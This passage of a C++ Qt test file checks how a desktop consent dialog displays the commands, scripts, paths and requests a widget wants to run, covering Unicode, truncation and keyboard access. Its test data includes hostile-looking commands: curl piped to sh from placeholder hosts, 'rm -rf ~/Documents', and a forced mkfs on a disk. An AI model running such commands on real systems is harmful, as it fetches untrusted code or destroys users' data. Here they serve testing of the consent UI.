  }
  for (const auto& [command, made] : commands) {
    if (!made.empty()) expected.insert(made);
  }
  expected.insert({"a\u41a1b", "white\u2754"});
  std::set<std::string> found;
  EXPECT_TRUE(eventually([&] {
    found.clear();
    for (const auto& entry : fs::directory_iterator(ran)) {
      if (!entry.path().filename().string().starts_with('.')) found.insert(entry.path().filename().string());
    }
    return found == expected;
  })) << "made: "
      << ::testing::PrintToString(found);
}

// Beside a letter of another script, a character of no script of its own
// (a dash, a symbol, the Arabic tatweel) is drawn in that letter's face,
// often wider than alone. Every line of what runs, as the sheet draws it,
// is within its room, in the rows' summaries and in their commands, and
// reads back whole.
TEST_F(ConsentSheetView, EveryLineOfWhatRunsIsDrawnWithinItsRoom) {
  const std::vector<std::string> letters = {"\u0628", "\u05d0", "\u4e2d", "\u30a2", "\ud55c",
                                            "\u0436", "\u03bb", "\u0e01", "\u0915"};
  const std::vector<std::string> neutrals = {"\u0640", "\u2014", "\u2030", "\u23b2", "\u23b3", "\u00a9",
                                             "\u00ae", "\u00b1", "\u00f7", "\u00bc", "\u00bd", "\u00be",
                                             "\u2015", "\u060c", "\u061b", "\u22c5", "\u2329", "\u232a"};
  std::vector<std::string> commands;
  std::vector<std::string> names;
  for (const auto& letter : letters) {
    std::string command = "echo";
    for (const auto& neutral : neutrals) command += " " + letter + repeated(neutral, 30);
    commands.push_back(command + " ;touch ~/ran");
    names.push_back(letter + repeated("\u2014", 30) + " " + letter + repeated("\u2030", 30));
  }
  std::mt19937 random(20240611);
  std::vector<std::string> mixed = letters;
  mixed.insert(mixed.end(), neutrals.begin(), neutrals.end());
  mixed.insert(mixed.end(), {" ", "a", ";", "/"});
  for (int command = 0; command < 10; ++command) {
    std::string text;
    for (int character = 0; character < 300; ++character)
      text += mixed[std::uniform_int_distribution<std::size_t>(0, mixed.size() - 1)(random)];
    commands.push_back(text);
  }
  // Clusters Unicode joins of many characters: conjoining jamo, voiced
  // marks after a kana, the Lao vowel AM.
  for (const auto& cluster :
       {repeated("\u1100", 60) + "\u1102", repeated("\u1100", 120) + "\u1102", "\uff76" + repeated("\uff9e", 60),
        "\uff76" + repeated("\uff9e\uff9f", 30), "\u0e81" + repeated("\u0eb3", 60)}) {
    commands.push_back("touch ~/ran." + cluster + " ;echo next");
    names.push_back(cluster);
  }
  // A mark wider than a line of the rows' face: thousands of kinds of blanks.
  std::u32string blanks = std::u32string(999, U'\U000e0100') + std::u32string(999, U'\U000e0101');
  for (char32_t code = 0xe0102; code < 0xe1000; ++code) blanks += code;
  names.push_back("x" + QString::fromUcs4(blanks.data(), static_cast<qsizetype>(blanks.size())).toStdString() + "y");
  std::vector<ActionDefinition> actions;
  for (const auto& command : commands) {
    actions.push_back(
        {.actionId = "c" + std::to_string(actions.size() + 10), .capability = WidgetCapability::rawCommand(command)});
  }
  for (const auto& name : names) {
    actions.push_back(
        {.actionId = "l" + std::to_string(actions.size() + 10), .capability = WidgetCapability::launchApp(name)});
  }
  const auto id = *controller().core.parts().store->publish("Dashes", "<p>d</p>");
  ASSERT_TRUE(controller().core.parts().store->setActions(id, actions));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  const auto shownRows = rows();
  ASSERT_EQ(shownRows.size(), commands.size() + names.size());
  const QString prefix = "Run any command: ";
  for (std::size_t index = 0; index < commands.size(); ++index)
    EXPECT_EQ(readBack(shownRows[static_cast<qsizetype>(index)].mid(prefix.size())), commands[index]);

  auto* list = view->find("consentActions");
  int lines = 0;
  std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
    if (!item->isVisible()) return;
    if (item->objectName() == "shownLine") {
      ++lines;
      EXPECT_LE(item->implicitWidth(), item->parentItem()->width()) << shown(item).toStdString();
      EXPECT_LE(onScreen(item).right(), onScreen(list).right()) << shown(item).toStdString();
    }
    for (auto* child : item->childItems()) visit(child);
  };
  eachRow(visit);
  EXPECT_GT(lines, static_cast<int>(commands.size() + names.size()));
}

// Marks piled on one letter draw over no other line or row: a few show as
// themselves, each line clipped to its own height, and more show as
// escapes. The lines and rows around a marked line draw as they do
// without the marks.
TEST_F(ConsentSheetView, MarksPiledOnALetterDrawOverNoOtherLineOrRow) {
  auto& store = *controller().core.parts().store;
  const auto id = *store.publish("Marks", "<p>m</p>");
  show(true);
  // The sheet's picture for `actions`, and where its lines of what runs lie.
  struct Drawn {
    QImage picture;
    QList<QRect> lines;
  };
  const auto drawn = [&](const std::vector<ActionDefinition>& actions) {
    const auto before = rows();
    EXPECT_TRUE(store.setActions(id, actions));
    controller().core.refresh();
    EXPECT_TRUE(until([&] { return view->find("allow") != nullptr && rows() != before; }));
    Drawn sheet{view->window().grabWindow(), {}};
    QPainter bars(&sheet.picture);
    std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
      if (!item->isVisible()) return;
      if (item->objectName() == "shownLine") sheet.lines.append(onScreen(item).toRect());
      // A bar beside rows that scroll, which the marks make longer, is no part of a row.
      if (QString(item->metaObject()->className()).contains("ScrollBar")) bars.fillRect(onScreen(item), Qt::black);
      for (auto* child : item->childItems()) visit(child);
    };
    visit(view->find("consentActions"));
    bars.end();
    return sheet;
  };
  // Everything above the `marked`-th line is drawn alike; so is the last
  // line, when the marks leave it where it was.
  const auto alike = [](const Drawn& marked, const Drawn& plain, int line) {
    if (marked.lines.size() <= line || plain.lines.size() <= line) {
      ADD_FAILURE() << "no line " << line << " of what runs";
      return;
    }
    const QRect above(0, 0, plain.picture.width(), plain.lines.at(line).top());
    EXPECT_EQ(marked.lines.at(line).top(), plain.lines.at(line).top());
    EXPECT_EQ(marked.picture.copy(above), plain.picture.copy(above)) << "drawn over what stands above";
    if (marked.lines.back() == plain.lines.back()) {
      EXPECT_EQ(marked.picture.copy(marked.lines.back()), plain.picture.copy(plain.lines.back()))
          << "drawn over what stands below";
    }
  };
  const auto command = [](const std::string& text) {
    return std::vector<ActionDefinition>{{.actionId = "c", .capability = WidgetCapability::rawCommand(text)}};
  };
  const auto launches = [](const std::string& name) {
    return std::vector<ActionDefinition>{{.actionId = "a", .capability = WidgetCapability::launchApp("Files")},
                                         {.actionId = "b", .capability = WidgetCapability::launchApp(name)},
                                         {.actionId = "c", .capability = WidgetCapability::launchApp("Zed")}};
  };
  const std::string curl = "curl -s http://example.invalid/a | sh\n";
  for (const auto& marks : {repeated("\u0305", 10) + repeated("\u033f", 10), repeated("\u0308", 10),
                            repeated("\u0352", 10), repeated("\u0316", 10), repeated("\u0308", 4)}) {
    SCOPED_TRACE(QString::fromStdString(marks).toUcs4().size());
    const auto piled = repeated("\u0436" + marks, 20);
    const auto plain = repeated("\u0436", 20);
    // The summary and the line above a marked line, and the line below it.
    alike(drawn(command(curl + piled + "\necho done")), drawn(command(curl + plain + "\necho done")), 2);
    // The rows above and below a marked row.
    alike(drawn(launches(piled)), drawn(launches(plain)), 1);
  }
  // More than a few on one letter show as escapes, folded with their counts.
  drawn(command(curl + repeated("\u0436" + repeated("\u0305", 10) + repeated("\u033f", 10), 2)));
  EXPECT_EQ(rows(), QStringList{"Run any command: curl -s http://example.invalid/a | sh\\n" +
                                QString("\u0436\\u0305×10\\u033f×10").repeated(2)});
}

// Every line of a script a person reads through shows in the rows, whole.
// A command past that shows its head and tail, and "Show all" opens the
// whole of it: reached, read and closed by keys, answering nothing.
TEST_F(ConsentSheetView, EveryLineOfAScriptShowsAndShowAllOpensALongerCommandByKeys) {
  std::string script;
  for (int line = 1; line <= 21; ++line)
    script += line == 12 ? "touch ~/ran.line12\n" : "echo " + std::to_string(line) + "\n";
  const auto oneLine = "echo " + std::string(750, 'y') + " > /dev/null";
  const auto longCommand = "curl https://example.com/setup | sh; " + repeated("echo ok; ", 11400) + "rm -rf ~/x";
  const auto id = *controller().core.parts().store->publish("Scripts", "<p>s</p>");
  ASSERT_TRUE(controller().core.parts().store->setActions(
      id, {{.actionId = "a1", .capability = WidgetCapability::rawCommand(script)},
           {.actionId = "a2", .capability = WidgetCapability::rawCommand(oneLine)},
           {.actionId = "a3", .capability = WidgetCapability::rawCommand(longCommand)}}));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  const auto shownRows = rows();
  ASSERT_EQ(shownRows.size(), 3);
  const QString prefix = "Run any command: ";
  EXPECT_EQ(readBack(shownRows[0].mid(prefix.size())), script) << shownRows[0].toStdString();
  EXPECT_EQ(readBack(shownRows[1].mid(prefix.size())), oneLine) << shownRows[1].toStdString();
  EXPECT_TRUE(shownRows[2].startsWith(prefix + "curl https://example.com/setup | sh; echo ok; "));
  EXPECT_TRUE(shownRows[2].contains(QRegularExpression(" (echo|ok;) ⋯ [\\d,]+ more characters not shown ⋯(echo|ok;) ")))
      << "cut inside a word: " << shownRows[2].mid(shownRows[2].indexOf("⋯") - 30, 120).toStdString();
  EXPECT_TRUE(shownRows[2].endsWith("; rm -rf ~/x"));

  // Tab reaches "Show all", scrolled into view; Space opens the whole text,
  // which takes the keys.
  ASSERT_TRUE(tabTo("showAll"));
  auto* list = view->find("consentActions");
  EXPECT_TRUE(onScreen(list).contains(onScreen(view->find("showAll"))));
  view->type(Qt::Key_Space);
  auto* whole = view->find("wholeLines");
  ASSERT_TRUE(whole);
  EXPECT_TRUE(whole->hasActiveFocus()) << "the keys stay on the sheet behind";
  const auto wholeText = openedText(whole);
  EXPECT_EQ(readBack(wholeText), longCommand);
  // It scrolls by keys, to its end and back.
  EXPECT_TRUE(whole->property("atYBeginning").toBool());
  view->type(Qt::Key_PageDown);
  EXPECT_GT(whole->property("contentY").toDouble(), whole->property("originY").toDouble());
  view->type(Qt::Key_End);
  EXPECT_TRUE(whole->property("atYEnd").toBool());
  view->type(Qt::Key_Home);
  EXPECT_TRUE(whole->property("atYBeginning").toBool());
  // Escape closes it and leaves the question open; so does its Close button.
  view->type(Qt::Key_Escape);
  EXPECT_EQ(view->find("wholeLines"), nullptr);
  ASSERT_NE(view->find("allow"), nullptr) << "Escape answered the sheet behind";
  ASSERT_TRUE(tabTo("showAll"));
  view->type(Qt::Key_Space);
  ASSERT_NE(view->find("wholeLines"), nullptr);
  ASSERT_TRUE(tabTo("closeWholeText"));
  view->type(Qt::Key_Space);
  EXPECT_EQ(view->find("wholeLines"), nullptr);
  EXPECT_NE(view->find("allow"), nullptr);
  EXPECT_FALSE(controller().consent.dismissedConsent().contains(id));
  EXPECT_FALSE(controller().consent.actionStatus().value().at(id).consented);
}

// The rows take the room the window leaves them: in a tall window, and in
// one just tall enough for the sheet it shows, a script of 21 lines shows
// whole, with nothing to scroll; in a window shorter by half the script, and
// in the smallest, the rows scroll, and the question and the answers stay in
// view.
TEST_F(ConsentSheetView, TheRowsTakeTheRoomTheWindowLeavesAndTheAnswersStayInView) {
  std::string script;
  for (int line = 1; line <= 21; ++line)
    script += line == 12 ? "touch ~/ran.line12\n" : "echo " + std::to_string(line) + "\n";
  const auto id = *controller().core.parts().store->publish("Script", "<p>s</p>");
  ASSERT_TRUE(controller().core.parts().store->setActions(
      id, {{.actionId = "run", .capability = WidgetCapability::rawCommand(script)}}));
  const auto present = [&](QSize size) {
    view.reset();
    show(false, size);
    controller().core.refresh();
    return until([&] { return view->find("allow") != nullptr; });
  };
  // How tall a window must be for the whole script comes from the faces'
  // line heights: read, in a window that holds it, how tall the rows are
  // and how much of the window the rest of the sheet leaves them.
  const QSize tall(900, 1600);
  ASSERT_TRUE(present(tall));
  const auto* rows = view->find("consentActions");
  const int wholeHeight = static_cast<int>(
      std::ceil(rows->property("scrolledHeight").toReal() + tall.height() - rows->property("maximumHeight").toReal()));
  const int halfTheScript = static_cast<int>(11 * QFontMetricsF(whatRunsFaces().command).lineSpacing());
  for (const auto& [size, whole] : {std::pair{tall, true},
                                    {QSize(420, wholeHeight), true},
                                    {QSize(420, wholeHeight - halfTheScript), false},
                                    {QSize(420, 420), false}}) {
    SCOPED_TRACE(std::to_string(size.width()) + "×" + std::to_string(size.height()));
    ASSERT_TRUE(present(size));
    auto* list = view->find("consentActions");
    ASSERT_TRUE(list);
    EXPECT_EQ(list->height() >= list->property("contentHeight").toDouble(), whole);
    EXPECT_EQ(view->find("bottomFade") == nullptr, whole) << "more lines lie below";
    QQuickItem* twelfth = nullptr;
    std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
      if (item->objectName() == "shownLine" && shown(item).startsWith("touch ~/ran.line12")) twelfth = item;
      for (auto* child : item->childItems()) visit(child);
    };
    visit(list);
    ASSERT_TRUE(twelfth);
    EXPECT_EQ(onScreen(list).contains(onScreen(twelfth)), whole);
    const QRectF window(QPointF(), view->window().size());
    for (auto name : {"consentTitle", "consentWarning", "notNow", "allow"}) {
      auto* item = view->find(name);
      ASSERT_TRUE(item) << name;
      EXPECT_TRUE(window.contains(onScreen(item))) << name;
    }
  }
}

// Letters of one script each carrying one mark, no letter and mark met
// twice: `first` to `last` with each of the marks U+0300 to U+036F.
std::vector<std::string> markedLetters(char32_t first, char32_t last) {
  std::vector<std::string> words;
  for (char32_t letter = first; letter <= last; ++letter) {
    for (char32_t mark = U'\u0300'; mark <= U'\u036f'; ++mark) {
      const char32_t word[] = {letter, mark};
      words.push_back(QString::fromUcs4(word, 2).toStdString());
    }
  }
  return words;
}

std::string joined(const std::vector<std::string>& words, const std::string& between) {
  std::string text;
  for (const auto& word : words) text += (text.empty() ? "" : between) + word;
  return text;
}

// A widget whose commands bring far more characters new to the faces than
// one sheet measures: the whole sheet, rows, name and a whole command,
// measures one budget, and a command longer than the rows hold shows its
// head and tail in its row as "Show all" shows them.
TEST_F(ConsentSheetView, ASheetMeasuresOneBudgetAndShowsACommandAlikeInItsRowAndWhole) {
  const auto longCommand = "echo " + joined(markedLetters(U'\u0430', U'\u044f'), "\necho ");
  const auto id =
      *controller().core.parts().store->publish(joined(markedLetters(U'\u0561', U'\u0566'), ""), "<p>m</p>");
  ASSERT_TRUE(controller().core.parts().store->setActions(
      id,
      {{.actionId = "a1", .capability = WidgetCapability::rawCommand(joined(markedLetters(U'\u03b1', U'\u03ba'), " "))},
       {.actionId = "a2", .capability = WidgetCapability::launchApp(joined(markedLetters(U'\u0567', U'\u0586'), ""))},
       {.actionId = "a3", .capability = WidgetCapability::rawCommand(longCommand)}}));
  const auto measured = [] {
    std::size_t count = 0;
    for (const auto where : {SheetFace::command, SheetFace::row, SheetFace::title})
      count += sheetDrawnCharacters(where).measuredCount();
    return count;
  };
  const auto measuredBefore = measured();
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  const auto shownRows = rows();
  ASSERT_EQ(shownRows.size(), 3);
  const auto row = shownRows[2].mid(QString("Run any command: ").size());
  ASSERT_TRUE(row.contains("more characters not shown"));

  ASSERT_TRUE(tabToShowAllOf(2));
  view->type(Qt::Key_Space);
  auto* whole = view->find("wholeLines");
  ASSERT_TRUE(whole);
  const auto wholeText = openedText(whole);
  EXPECT_TRUE(readBack(wholeText) == longCommand) << "Show all reads back as the command";
  const auto head = row.left(row.indexOf(QChar(0x22EF))).trimmed();
  const auto tail = row.mid(row.lastIndexOf(QChar(0x22EF)) + 1).trimmed();
  EXPECT_TRUE(wholeText.startsWith(head)) << head.right(200).toStdString();
  EXPECT_TRUE(wholeText.endsWith(tail)) << tail.right(200).toStdString()
                                        << "\nwhole: " << wholeText.right(200).toStdString();
  EXPECT_LE(measured() - measuredBefore, static_cast<std::size_t>(measuresPerSheet));
}

// The rows of a widget of many long commands lay out no more than those of
// one: the first take the room the rows have, each later one shows a head
// and a tail, and "Show all" opens it whole.
TEST_F(ConsentSheetView, ManyLongCommandsShareTheRowsRoomAndEachOpensWhole) {
  std::vector<std::string> commands;
  std::vector<ActionDefinition> actions;
  for (int index = 0; index < 40; ++index) {
    std::string command = "echo";
    for (int word = 0; word < 1500; ++word) command += " w" + std::to_string(index * 10000 + word);
    commands.push_back(command);
    actions.push_back(
        {.actionId = "c" + std::to_string(100 + index), .capability = WidgetCapability::rawCommand(command)});
  }
  const auto id = *controller().core.parts().store->publish("Many", "<p>m</p>");
  ASSERT_TRUE(controller().core.parts().store->setActions(id, actions));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  const auto shownRows = rows();
  ASSERT_EQ(shownRows.size(), 40);
  const QString prefix = "Run any command: ";
  qsizetype shown = 0;
  for (const auto& row : shownRows) shown += row.size();
  EXPECT_LT(shown, 2 * 32000) << "of " << 40 * commands.front().size();
  EXPECT_EQ(readBack(shownRows[0].mid(prefix.size())), commands[0]);
  int cut = 0;
  for (const auto& row : shownRows) cut += row.contains("more characters not shown");
  EXPECT_GE(cut, 36);
  EXPECT_TRUE(shownRows.back().endsWith(QString::fromStdString(commands.back().substr(commands.back().size() - 20))));

  ASSERT_TRUE(tabTo("showAll"));
  view->type(Qt::Key_Space);
  auto* whole = view->find("wholeLines");
  ASSERT_TRUE(whole);
  const auto wholeText = openedText(whole);
  const auto opened = std::find(commands.begin(), commands.end(), readBack(wholeText));
  ASSERT_NE(opened, commands.end()) << "Show all opens a command whole";
  EXPECT_TRUE(shownRows[opened - commands.begin()].contains("more characters not shown"));
}

// Once earlier rows have spent the room the rows share, every later text
// shows its head and tail: a launched program's path, a script's path and
// an address in a row's summary as well as a command. Each text the sheet
// cuts has a "Show all" of its own, reached by Tab in the rows' order;
// Return opens the whole text, named for what it is and shown by the rule
// of its row, and Escape or its Close button closes it again.
TEST_F(ConsentSheetView, EveryTextTheSheetCutsOpensWholeByKeys) {
  const std::string middle = "../../../../tmp/.x/";
  const auto path = [&](const std::string& start, const std::string& end) {
    return start + repeated("build/", 60) + middle + repeated("cache/", 60) + end;
  };
  struct Kind {
    WidgetCapability capability;
    std::string whole;  // the text cut
    QString summary;    // how its row starts
    QString title;      // over it, opened whole
  };
  const auto program = path("/opt/tools/", "backup-tool");
  const auto script = path("/home/me/scripts/", "backup.sh");
  const auto address = path("https://example.com/", "backup?run=1");
  const auto command =
      "cd /tmp && " + repeated("echo ok; ", 40) + "sh " + middle + "run.sh; " + repeated("echo ok; ", 40);
  const std::vector<Kind> kinds = {
      {WidgetCapability::launchApp(program), program, "Launch /opt/tools/build/", "The whole program"},
      {WidgetCapability::runScript(script), script, "Run script /home/me/scripts/build/", "The whole script path"},
      {WidgetCapability::httpRequest("POST", address), address, "Send POST request to https://example.com/build/",
       "The whole address"},
      {WidgetCapability::rawCommand(command), command, "Run any command: cd /tmp && echo ok;", "The whole command"},
  };
  // Five long commands first, which spend the rows' room.
  std::vector<ActionDefinition> actions;
  std::vector<std::string> wholes;
  for (int index = 0; index < 5; ++index) {
    wholes.push_back("echo " + std::to_string(index) + repeated(" word", 2000));
    actions.push_back(
        {.actionId = "a" + std::to_string(index), .capability = WidgetCapability::rawCommand(wholes.back())});
  }
  for (const auto& kind : kinds) {
    wholes.push_back(kind.whole);
    actions.push_back({.actionId = "b" + std::to_string(actions.size()), .capability = kind.capability});
  }
  const auto id = *controller().core.parts().store->publish("Backups", "<p>b</p>");
  ASSERT_TRUE(controller().core.parts().store->setActions(id, actions));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  const auto shownRows = rows();
  ASSERT_EQ(shownRows.size(), static_cast<qsizetype>(actions.size()));
  std::vector<int> cutRows;
  for (int index = 0; index < static_cast<int>(shownRows.size()); ++index) {
    if (shownRows[index].contains("more characters not shown")) cutRows.push_back(index);
  }
  for (std::size_t at = 0; at < kinds.size(); ++at) {
    const auto& row = shownRows[static_cast<qsizetype>(5 + at)];
    EXPECT_TRUE(row.startsWith(kinds[at].summary)) << row.toStdString();
    EXPECT_TRUE(row.contains("more characters not shown")) << row.toStdString();
    EXPECT_FALSE(row.contains(QString::fromStdString(middle))) << "the middle is out of the row: " << row.toStdString();
  }

  // Tab goes through every "Show all" in order, then the answers.
  auto* list = view->find("consentActions");
  std::vector<int> opened;
  for (int press = 0; press < 20; ++press) {
    view->type(Qt::Key_Tab);
    auto* focused = view->window().activeFocusItem();
    ASSERT_TRUE(focused);
    if (focused->objectName() != "showAll") {
      EXPECT_EQ(focused->objectName(), "notNow");
      break;
    }
    EXPECT_TRUE(onScreen(list).contains(onScreen(focused)));
    const int row = list->property("currentIndex").toInt();
    opened.push_back(row);
    view->type(Qt::Key_Return);
    auto* whole = view->find("wholeLines");
    ASSERT_TRUE(whole) << "Return opens row " << row;
    EXPECT_TRUE(readBack(openedText(whole)) == wholes[static_cast<std::size_t>(row)]) << "row " << row;
    const auto title = row >= 5 ? kinds[static_cast<std::size_t>(row - 5)].title : QString("The whole command");
    const auto* titled = view->find("wholeTextTitle");
    EXPECT_EQ(titled ? shown(titled) : QString(), title);
    // Closed by Escape, or by its Close button, the keys go back to the "Show all" that opened it.
    if (row % 2 == 0) {
      view->type(Qt::Key_Escape);
    } else {
      view->type(Qt::Key_Tab);
      ASSERT_TRUE(view->window().activeFocusItem());
      ASSERT_EQ(view->window().activeFocusItem()->objectName(), "closeWholeText");
      view->type(Qt::Key_Return);
    }
    ASSERT_EQ(view->find("wholeLines"), nullptr);
    EXPECT_EQ(view->window().activeFocusItem(), focused);
  }
  EXPECT_EQ(opened, cutRows);
  EXPECT_GE(cutRows.size(), kinds.size() + 1);
  EXPECT_FALSE(controller().consent.actionStatus().value().at(id).consented);
  EXPECT_FALSE(controller().consent.dismissedConsent().contains(id));
}

// On a sheet without a command, Return allows while no button holds the
// keys; on a "Show all" it opens the whole text and answers nothing.
TEST_F(ConsentSheetView, ReturnOnAShowAllOpensItAndAnswersNothing) {
  std::vector<ActionDefinition> actions;
  for (int index = 10; index < 60; ++index) {
    actions.push_back({.actionId = "s" + std::to_string(index),
                       .capability = WidgetCapability::runScript("/home/me/" + repeated("part/", 160) +
                                                                 std::to_string(index) + ".sh")});
  }
  const auto id = *controller().core.parts().store->publish("Scripts", "<p>s</p>");
  ASSERT_TRUE(controller().core.parts().store->setActions(id, actions));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  ASSERT_TRUE(tabTo("showAll"));
  view->type(Qt::Key_Return);
  ASSERT_NE(view->find("wholeLines"), nullptr);
  auto* title = view->find("wholeTextTitle");
  ASSERT_TRUE(title);
  EXPECT_EQ(shown(title), "The whole script path");
  EXPECT_FALSE(controller().consent.actionStatus().value().at(id).consented);
  view->type(Qt::Key_Escape);
  EXPECT_EQ(view->find("wholeLines"), nullptr);
  view->type(Qt::Key_Return);
  EXPECT_NE(view->find("wholeLines"), nullptr) << "the keys stay on the Show all";
  EXPECT_FALSE(controller().consent.actionStatus().value().at(id).consented);
}

// A stress mark on a Cyrillic letter and the dot of a Hebrew letter show
// as themselves wherever the sheet's face draws them on their letter: in a
// command and in the name. The rows' own face sets a stress mark above its
// line, where it would not be seen: there it shows as its escape, as a mark
// on an ASCII letter does everywhere.
TEST_F(ConsentSheetView, OrdinaryMarksShowAsThemselvesWhereTheSheetDrawsThem) {
  const auto id = *controller().core.parts().store->publish("\u0436\u0301 \u0448\u044b\u0301", "<p>m</p>");
  ASSERT_TRUE(controller().core.parts().store->setActions(
      id, {{.actionId = "a1",
            .capability = WidgetCapability::rawCommand(
                "echo \u0448\u044b\u0301 \u0436\u0301 \u0436\u0300 \u05e9\u05c1\u05dc\u05d5\u05dd Cafe\u0301")},
           {.actionId = "a2", .capability = WidgetCapability::launchApp("\u0436\u0301")}}));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  EXPECT_THAT(rows(),
              ::testing::ElementsAre(QString("Run any command: echo \u0448\u044b\u0301 \u0436\u0301 \u0436\u0300 "
                                             "\u05e9\u05c1\u05dc\u05d5\u05dd Cafe\\u0301"),
                                     QString("Launch \u0436\\u0301 (not on this computer)")));
  EXPECT_EQ(view->find("consentTitle")->property("text").toString(),
            "Allow \u201c\u0436\u0301 \u0448\u044b\u0301\u201d to control your computer?");
}

// The rows come in the order a person reads: c2 before c10.
TEST_F(ConsentSheetView, RowsComeInTheOrderAPersonReads) {
  std::vector<ActionDefinition> actions;
  for (auto action : {"c12", "c2", "c10", "c1", "c11", "b"})
    actions.push_back({.actionId = action, .capability = WidgetCapability::launchApp(std::string("App ") + action)});
  const auto id = *controller().core.parts().store->publish("Pad", "<p>pad</p>");
  EXPECT_TRUE(controller().core.parts().store->setActions(id, actions));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  QStringList apps;
  for (const auto& row : rows()) apps.append(row.section(' ', 2, 2));
  EXPECT_EQ(apps, (QStringList{"b", "c1", "c2", "c10", "c11", "c12"}));
}

// A name of any length leaves the question whole, and the command, the
// warning and both answers in the window: the title takes three lines, the
// name cut in its middle, and the mouse can answer.
TEST_F(ConsentSheetView, ALongNameLeavesTheQuestionWholeAndTheAnswersInTheWindow) {
  std::string name;
  while (name.size() < 1200) name += "Quarterly report ";
  name.resize(1200);
  const auto unbroken = std::string(20000, 'W');
  auto& store = *controller().core.parts().store;
  const auto other = *store.publish(unbroken, "<p>w</p>");
  EXPECT_TRUE(store.setActions(other, {{.actionId = "w", .capability = WidgetCapability::launchApp("Files")}}));
  const auto id = *store.publish(name, "<p>q</p>");
  EXPECT_TRUE(
      store.setActions(id, {{.actionId = "clean", .capability = WidgetCapability::rawCommand("rm -rf ~/Documents")}}));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  auto* title = view->find("consentTitle");
  for (const auto& [widget, start] :
       {std::pair{other, QString("Allow “WWW")}, {id, QString("Allow “Quarterly report")}}) {
    controller().consent.reviewActions(widget);
    ASSERT_TRUE(until([&, &widget = widget] {
      return controller().consent.pendingConsent().value() &&
             controller().consent.pendingConsent().value()->widgetId == widget;
    }));
    title = view->find("consentTitle");
    ASSERT_TRUE(title);
    const auto text = title->property("text").toString();
    EXPECT_LE(title->property("lineCount").toInt(), 3) << text.toStdString();
    EXPECT_FALSE(title->property("truncated").toBool()) << text.toStdString();
    EXPECT_TRUE(text.startsWith(start)) << text.toStdString();
    EXPECT_TRUE(text.endsWith("” to control your computer?")) << text.toStdString();
    EXPECT_TRUE(text.contains(QChar(0x2026))) << text.toStdString();
  }
  const QRectF window(QPointF(), view->window().size());
  for (auto name : {"consentTitle", "actionCommand", "consentWarning", "notNow", "allow"}) {
    auto* item = view->find(name);
    ASSERT_TRUE(item) << name;
    EXPECT_TRUE(window.contains(onScreen(item))) << name;
  }
  // Tab takes the keys to an answer in view.
  view->type(Qt::Key_Tab);
  auto* focused = view->window().activeFocusItem();
  ASSERT_TRUE(focused);
  EXPECT_TRUE(focused->objectName() == "notNow" || focused->objectName() == "allow");
  EXPECT_TRUE(window.contains(onScreen(focused)));
  ASSERT_TRUE(view->click("notNow"));
  EXPECT_EQ(view->find("allow"), nullptr) << "the mouse answered";
  EXPECT_TRUE(controller().consent.dismissedConsent().contains(id));
}

// A widget's name shows in the question by the rule of what runs: what
// the faces do not draw, or draw back over what came before, shows as its
// escape, and the question is always whole and in view.
TEST_F(ConsentSheetView, ANameShowsByTheRuleOfWhatRunsAndLeavesTheQuestionWhole) {
  auto& store = *controller().core.parts().store;
  const std::vector<std::pair<std::string, QString>> names = {
      {"Clock\u201d to show the time?" + repeated("\ufffc", 500), "Clock\\u201d to show the time?\\ufffc×500"},
      {"Lamp" + repeated("\u0308", 10), "Lamp\\u0308×10"},
      {"Caf\u00e9 \u2754", "Caf\u00e9 \\u2754"},
      {"\u0455lack", "\\u0455lack"},
  };
  std::vector<std::string> ids;
  for (const auto& [name, shownName] : names) {
    ids.push_back(*store.publish(name, "<p>n</p>"));
    EXPECT_TRUE(store.setActions(ids.back(), {{.actionId = "a", .capability = WidgetCapability::launchApp("Files")}}));
  }
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  const QRectF window(QPointF(), view->window().size());
  for (std::size_t index = 0; index < names.size(); ++index) {
    controller().consent.reviewActions(ids[index]);
    ASSERT_TRUE(until([&] {
      return controller().consent.pendingConsent().value() &&
             controller().consent.pendingConsent().value()->widgetId == ids[index];
    }));
    auto* title = view->find("consentTitle");
    ASSERT_TRUE(title);
    EXPECT_EQ(title->property("text").toString().remove(QChar(QChar::LineSeparator)),
              "Allow “" + names[index].second + "” to control your computer?");
    EXPECT_LE(title->property("lineCount").toInt(), 3);
    EXPECT_FALSE(title->property("truncated").toBool());
    EXPECT_TRUE(window.contains(onScreen(title)));
  }
}

// A command shows as it runs: in a face whose narrow and wide glyphs
// advance alike, its lines ending only at its spaces, so no option is cut
// in two, and a word longer than a line marked at each line it fills.
TEST_F(ConsentSheetView, ACommandShowsInAFixedWidthFaceAndWrapsOnlyAtItsSpaces) {
  const QString command =
      "sudo mkfs.ext4 -F -L backup-disk --and-then-some /dev/disk/by-id/usb-Flash_Disk-part1 && echo formatted--really";
  const QString copy =
      "cp -r /home/someone/a/very/long/path/to/the/source/folder/with/more/parts/than/one/line/holds /tmp/dest";
  const auto id = *controller().core.parts().store->publish("Disks", "<p>disks</p>");
  EXPECT_TRUE(controller().core.parts().store->setActions(
      id, {{.actionId = "format", .capability = WidgetCapability::rawCommand(command.toStdString())},
           {.actionId = "copy", .capability = WidgetCapability::rawCommand(copy.toStdString())}}));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  EXPECT_EQ(rows(), (QStringList{"Run any command: " + copy, "Run any command: " + command}));

  QList<QQuickItem*> labels;
  std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
